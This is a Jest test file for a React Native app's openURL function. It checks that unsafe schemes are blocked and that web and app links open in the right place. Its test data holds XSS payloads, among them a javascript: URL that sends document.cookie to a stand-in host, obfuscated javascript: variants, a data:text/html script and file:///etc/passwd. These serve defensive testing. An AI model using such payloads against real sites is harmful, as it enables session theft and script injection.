import { Linking } from 'react-native';

import { isInAppBrowserAvailable, openInAppBrowser } from '../../platform/inAppBrowser';
import { breadcrumb } from '../api/crash';
import { Configs } from '../Configs';
import { openableAddress } from './addressRules';
import { openURL } from './openURL';

jest.mock('../../platform/inAppBrowser', () => ({
  isInAppBrowserAvailable: jest.fn(async () => true),
  openInAppBrowser: jest.fn(async () => undefined),
  readSiteCookies: jest.fn(async () => ({})),
}));
jest.mock('../api/crash', () => ({ breadcrumb: jest.fn(), notify: jest.fn() }));
jest.mock('../Connection', () => ({ Connection: { getBase64ForWebview: () => 'DEVICE' } }));

const flush = () => new Promise((resolve) => setTimeout(resolve, 0));
const SECRET = 'linkToken=S3CR3T';

describe('addresses openURL refuses', () => {
  const canOpen = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  beforeEach(() => jest.clearAllMocks());

  it.each([
    ['javascript:(new Image).src="https://x/?"+document.cookie'],
    ['JavaScript://%0aalert(document.domain)'],
    ['  javascript:alert(1)'],
    ['\tjavascript:alert(1)'],
    ['\u0000javascript:alert(1)'],
    ['java\tscript:alert(1)'],
    ['java\nscript:alert(1)'],
    ['\u00a0javascript:alert(1)'],
    ['\ufeffjavascript:alert(1)'],
    ['jAvAsCrIpT:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['DATA:text/html;base64,PHNjcmlwdD4='],
    ['file:///etc/passwd'],
    ['vbscript:msgbox(1)'],
    [`blob:${Configs.BASE_URL}/0a1b`],
    ['intent://x#Intent;scheme=http;end'],
    ['about:blank'],
    ['mailto:ana@example.com'],
    ['//outro.example/x'],
    ['://x'],
    [`https:// ${Configs.DOMAIN}`],
    ['https:outro.example'],
  ])('%j: nothing opens, on either road', async (url) => {
    await openURL(`${url}${url.includes('?') ? '&' : '?'}${SECRET}`);
    await openURL(url, true, true);
    await flush();
    expect(openInAppBrowser).not.toHaveBeenCalled();
    expect(open).not.toHaveBeenCalled();
    expect(canOpen).not.toHaveBeenCalled();
    expect(breadcrumb).toHaveBeenCalledTimes(2);
    // The note names the scheme at most: no address, no token.
    expect(JSON.stringify(jest.mocked(breadcrumb).mock.calls)).not.toMatch(/S3CR3T|alert|passwd|example/);
  });

  it.each([
    ['https://outro.example/x', 'browser'],
    ['HTTP://outro.example/x', 'browser'],
    [' https://outro.example/x ', 'browser'],
    ['/cursos-online', 'browser'],
    ['cursos-online', 'browser'],
    [`${Configs.ID}://cursos-online/curso/1`, 'system'],
    ['whatsapp://send?text=oi', 'system'],
    ['WhatsApp://send?phone=5511999999999', 'system'],
    ['linkedin://school/kovalo-app', 'system'],
    ['market://details?id=br.com.app', 'system'],
    ['itms-apps://apps.apple.com/app/id1', 'system'],
  ])('%j opens in the %s', async (url, where) => {
    await openURL(url);
    await flush();
    if (where === 'browser') expect(openInAppBrowser).toHaveBeenCalledTimes(1);
    else {
      expect(openInAppBrowser).not.toHaveBeenCalled();
      expect(open).toHaveBeenCalledTimes(1);
    }
    expect(breadcrumb).not.toHaveBeenCalled();
  });

  it('joins a path to the base URL with one "/", and keeps absolute addresses as written', () => {
    expect(openableAddress('/a?b=1', 'https://site', 'app')).toEqual({
      ok: true,
      url: 'https://site/a?b=1',
      web: true,
    });
    expect(openableAddress('a', 'https://site', 'app')).toEqual({
      ok: true,
      url: 'https://site/a',
      web: true,
    });
    expect(openableAddress(' https://h/x ', 'https://site', 'app')).toEqual({
      ok: true,
      url: 'https://h/x',
      web: true,
    });
    expect(openableAddress(42, 'https://site', 'app')).toEqual({ ok: false, reason: 'invalid' });
    expect(openableAddress('  ', 'https://site', 'app')).toEqual({ ok: false, reason: 'invalid' });
  });

  it('a refused address resolves: the bridge and the callers see a handled outcome', async () => {
    jest.mocked(isInAppBrowserAvailable).mockRejectedValueOnce(new Error('no browser'));
    await expect(openURL('javascript:alert(1)')).resolves.toBeUndefined();
  });
});
